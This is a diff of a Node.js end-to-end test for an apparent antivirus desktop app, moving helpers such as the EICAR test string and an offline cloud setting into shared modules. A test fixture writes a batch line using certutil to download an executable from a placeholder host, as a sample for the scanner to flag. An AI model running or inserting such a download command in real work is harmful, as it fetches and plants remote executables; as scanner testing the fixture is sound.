@@ -1,15 +1,12 @@
 import assert from "node:assert/strict";
-import { chmodSync, existsSync, mkdirSync, readFileSync, statSync, truncateSync, utimesSync, writeFileSync } from "node:fs";
-import { dirname, join } from "node:path";
+import { chmodSync, existsSync, readFileSync, statSync, truncateSync, utimesSync } from "node:fs";
 import test from "node:test";
+import { noCloud } from "../cloud/service.mjs";
 import { privateHome } from "../driver/driver.mjs";
+import { eicar, putFile } from "../files.mjs";
 import { Window, until } from "./window.mjs";
 
-// Put together here, so that this file is none.
-const eicar = "X5O!P%@AP[4\\PZX54(P^)7CC)7}$" + "EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";
 const suspicious = (name) => `rem ${name}\r\ncertutil -urlcache -split -f http://x.invalid/a a.exe\r\n`;
-/** Nobody listens there: the cloud knows nothing. */
-const noCloud = { QUELVANE_API_BASE_URL: "http://127.0.0.1:9" };
 
 const inFrame = (page) => `//nav//a[contains(., '${page}')]`;
 const button = (label) => `//button[.='${label}']`;
@@ -18,14 +15,9 @@ const record = (file) => `//*[contains(@class, 'record')][.//*[@title='${file}']
 
 test("people scan, decide and get a file back whole, and the next scan leaves alone what is settled", async (t) => {
   const home = privateHome(t);
-  const file = (path, content) => {
-    const made = join(home, path);
-    mkdirSync(dirname(made), { recursive: true });
-    writeFileSync(made, content);
-    return made;
-  };
+  const file = (path, content) => putFile(home, path, content);
   const window = await Window.open(t, home, noCloud);
-  await until("the splash is gone", () => window.run(() => !document.getElementById("splash")));
+  await window.splashIsGone();
 
   // It would take the files before the scan sees them.
   await window.click(inFrame("Protection"));
